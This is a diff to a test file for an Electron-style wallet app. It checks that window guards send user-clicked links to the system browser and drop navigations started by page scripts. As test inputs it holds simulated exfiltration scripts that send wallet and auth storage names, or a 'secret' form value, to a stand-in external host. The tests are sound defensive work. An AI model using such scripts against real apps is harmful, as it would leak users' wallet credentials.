@@ -2,11 +2,13 @@ import fs from 'node:fs';
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
 import path from 'node:path';
+import { pathToFileURL } from 'node:url';
 import type { Frame } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
 import { BRIDGE_GLOBAL_NAME } from '../../src/shared/lib/ipc-contract';
+import { installMainWindowGuards } from '../../src/main/security';
 import { PROJECT_ROOT } from './harness';
-import { startShellFixture } from './in-process-shell';
+import { startShellFixture, writePage } from './in-process-shell';
 import type { ShellFixture } from './in-process-shell';
 
 // What the frames of the main window get from the shell in the real browser: the bridge
@@ -145,5 +147,78 @@ describe('request routing failures', () => {
       fixture.shell.defaultSession.onHeadersReceived(null);
       error.mockRestore();
     }
+  });
+});
+
+describe("the page's links, forms and new windows", () => {
+  const opened: string[] = [];
+  const EXTERNAL = 'https://example.invalid';
+
+  /** A page of the application, freshly loaded (no user activation yet), with a link, a
+   *  form and a link to a new window. */
+  async function freshPage(): Promise<void> {
+    const file = writePage(
+      path.join(fixture.appFolder, 'dist', 'renderer', 'links.html'),
+      `<a id="link" href="${EXTERNAL}/docs?ref=wallet">docs</a>
+       <a id="tab" target="_blank" href="${EXTERNAL}/tab">tab</a>
+       <form id="form" action="${EXTERNAL}/search"><input name="q" value="eth"><button id="go">go</button></form>`,
+    );
+    await fixture.window.loadURL(pathToFileURL(file).href);
+  }
+
+  /** Runs `script` in the page as its own code would, without any user activation; answers
+   *  its value as text. */
+  async function pageScript(script: string): Promise<string> {
+    const session = await fixture.page().context().newCDPSession(fixture.page());
+    try {
+      const { result } = await session.send('Runtime.evaluate', { expression: `String(${script})`, returnByValue: true });
+      return String(result.value);
+    } finally {
+      await session.detach();
+    }
+  }
+
+  beforeAll(() => {
+    installMainWindowGuards(fixture.window.webContents);
+    fixture.shell.openExternal = async (url: string) => void opened.push(url);
+  });
+
+  it.each([
+    ['a link', '#link', `${EXTERNAL}/docs?ref=wallet`],
+    ['a form', '#go', `${EXTERNAL}/search?q=eth`],
+    ['a link to a new window', '#tab', `${EXTERNAL}/tab`],
+  ])('%s the user clicks opens in the system browser, and the page stays', async (_name, selector, address) => {
+    await freshPage();
+    opened.length = 0;
+    await fixture.page().click(selector, { noWaitAfter: true });
+    await expect.poll(() => opened, { timeout: 10_000 }).toEqual([address]);
+    expect(fixture.window.webContents.getURL()).toMatch(/\/renderer\/links\.html$/);
+  });
+
+  it.each([
+    ['a script setting the address', `location.href = '${EXTERNAL}/leak?d=' + encodeURIComponent('["app-auth-storage","wallet-storage"]')`],
+    ['a script submitting a form', `(document.querySelector('input').value = 'secret', document.getElementById('form').submit())`],
+  ])('%s on its own opens nothing, and the drop is logged without what it carried', async (_name, script) => {
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
+    try {
+      await freshPage();
+      opened.length = 0;
+      await pageScript(script);
+      await expect.poll(() => warn.mock.calls.map((call) => call.join(' ')).join('\n'), { timeout: 10_000 }).toContain(
+        '[security] dropped a navigation without a user gesture: https://example.invalid/',
+      );
+      expect(opened).toEqual([]);
+      expect(warn.mock.calls.flat().join(' ')).not.toMatch(/secret|wallet-storage/);
+      expect(fixture.window.webContents.getURL()).toMatch(/\/renderer\/links\.html$/);
+    } finally {
+      warn.mockRestore();
+    }
+  });
+
+  it('a script opening a window on its own is refused by the browser before it asks the core', async () => {
+    await freshPage();
+    opened.length = 0;
+    expect(await pageScript(`window.open('${EXTERNAL}/popup?secret=1')`)).toBe('null');
+    expect(opened).toEqual([]);
   });
 });
